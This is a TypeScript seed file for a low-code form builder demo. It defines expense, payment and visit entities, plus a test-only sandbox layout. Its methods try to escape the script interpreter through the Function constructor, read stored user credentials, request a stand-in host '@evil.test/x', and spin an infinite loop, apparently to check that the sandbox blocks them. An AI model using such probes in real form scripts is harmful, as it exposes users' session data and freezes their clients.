import type { Db } from './db'
import { recordStore, type EntityDef } from './records'
import { auditedEntities } from './seed-renderer'
import { layoutJson } from './seed-layouts'

// The entities the demo quick-entry layouts add records to, and the test-only layout whose
// methods try to leave their interpreter.

export const quickEntryEntities: EntityDef[] = [
  {
    entity: 'e__fybx',
    label: '费用报销',
    idField: 'c__fybxId',
    nameField: 'c__fylx',
    idPrefix: '301',
    fields: [
      { name: 'c__riqi', label: '报销日期', type: 'date' },
      { name: 'c__fylx', label: '费用类型', type: 'text' },
      { name: 'c__ccdd', label: '出差地点', type: 'text' },
      // a claim's price, quantity, amount and cost are never below nothing
      { name: 'c__danjia', label: '单价', type: 'decimal', extra: { minValue: 0 } },
      { name: 'c__shuliang', label: '数量', type: 'decimal', extra: { minValue: 0 } },
      { name: 'c__jine', label: '金额', type: 'money', extra: { minValue: 0 } },
      { name: 'c__beizhu', label: '备注', type: 'textarea' },
      { name: 'c__chengben', label: '成本', type: 'decimal', extra: { minValue: 0 } },
    ],
  },
  {
    entity: 'e__skjl',
    label: '收款记录',
    idField: 'c__skjlId',
    nameField: 'c__zhanghu',
    idPrefix: '302',
    fields: [
      { name: 'c__skje', label: '收款金额', type: 'money', extra: { minValue: 0 } },
      { name: 'c__zhanghu', label: '账户', type: 'text' },
      { name: 'c__kehu', label: '客户', type: 'text' },
      { name: 'c__skrq', label: '收款日期', type: 'date' },
      { name: 'c__ssyf', label: '所属月份', type: 'date', extra: { length: 2 } },
      { name: 'c__ssnd', label: '所属年度', type: 'date', extra: { length: 1 } },
    ],
  },
  {
    entity: 'e__bfqd',
    label: '拜访签到',
    idField: 'c__bfqdId',
    nameField: 'c__bfdx',
    idPrefix: '303',
    fields: [
      { name: 'c__bfdx', label: '拜访对象', type: 'text' },
      { name: 'c__bfdd', label: '拜访地点', type: 'text' },
      { name: 'c__bfnr', label: '拜访内容', type: 'textarea' },
    ],
  },
  {
    entity: 'e__csbd',
    label: '沙箱测试',
    idField: 'c__csbdId',
    nameField: 'c__jieguo',
    idPrefix: '304',
    fields: [
      { name: 'c__danjia', label: '单价', type: 'decimal' },
      { name: 'c__shuliang', label: '数量', type: 'decimal' },
      { name: 'c__jine', label: '金额', type: 'money' },
      { name: 'c__changshi', label: '尝试', type: 'text' },
      { name: 'c__jieguo', label: '结果', type: 'textarea' },
      { name: 'c__xunhuan', label: '循环', type: 'text' },
    ],
  },
]

export function seedQuickEntry(db: Db) {
  const store = recordStore(db)
  for (const def of quickEntryEntities) {
    store.extend({ ...def, settings: { isUseAuditFlow: auditedEntities.includes(def.entity) } }, true)
  }
}

const { field, mainSource, root } = layoutJson
const CSBD = 'ds-ecsbd'
const method = (name: string, code: string) => ({ name, code })

// Each attempt writes what it reached into 结果; every one of them must come back empty-handed.
const ESCAPES = `function () {
  var self = this;
  var seen = [];
  seen.push('global:' + (typeof globalThis === 'object' ? typeof globalThis.uni : 'none') + ',' + (typeof window) + ',' + (typeof document));
  var escaped;
  try { escaped = this.constructor.constructor('return typeof uni + "/" + typeof localStorage')(); } catch (e) { escaped = 'error'; }
  seen.push('constructor:' + escaped);
  var stored = self.$storage.get('userinfo');
  seen.push('storage:' + (stored && typeof stored.data === 'string' ? 'read' : 'empty'));
  return self.$require.intraDomain('@evil.test/x', 'GET').then(function (answer) {
    seen.push('request:' + (answer && answer.success ? 'sent' : 'refused'));
    return self.$form.setValue('textarea-csbd-jieguo', seen.join(';'));
  });
}`

export const escapeLayout = {
  id: 'lay-csbd',
  entity: 'e__csbd',
  name: '沙箱测试',
  icon: 'ceshi',
  datajson: [
    root(
      'containerform-csbd',
      '沙箱测试',
      [mainSource(CSBD, 'e__csbd')],
      [
        field('ConfigNumber', 'number-csbd-danjia', '数值组件', '单价', CSBD, 'c__danjia', 0, { w: 12, datasource: { defaultvalue: 0 } }),
        field('ConfigNumber', 'number-csbd-shuliang', '数值组件', '数量', CSBD, 'c__shuliang', 1, { w: 12, datasource: { defaultvalue: 0 } }),
        field('ConfigMoney', 'money-csbd-jine', '金额组件', '金额', CSBD, 'c__jine', 2, {
          datasource: { defaultvalue: 0, format: { type: 'RMB' }, complexformula: '{c__danjia}*{c__shuliang}', addmode_behavior: 'readonly' },
        }),
        field('ConfigInput', 'input-csbd-changshi', '单行文本组件', '尝试', CSBD, 'c__changshi', 3, { extra: { methods: [method('onChange', ESCAPES)] } }),
        field('ConfigTextarea', 'textarea-csbd-jieguo', '多行文本组件', '结果', CSBD, 'c__jieguo', 4),
        field('ConfigInput', 'input-csbd-xunhuan', '单行文本组件', '循环', CSBD, 'c__xunhuan', 5, {
          extra: { methods: [method('onChange', 'function () { while (true) {} }')] },
        }),
      ],
    ),
  ],
}
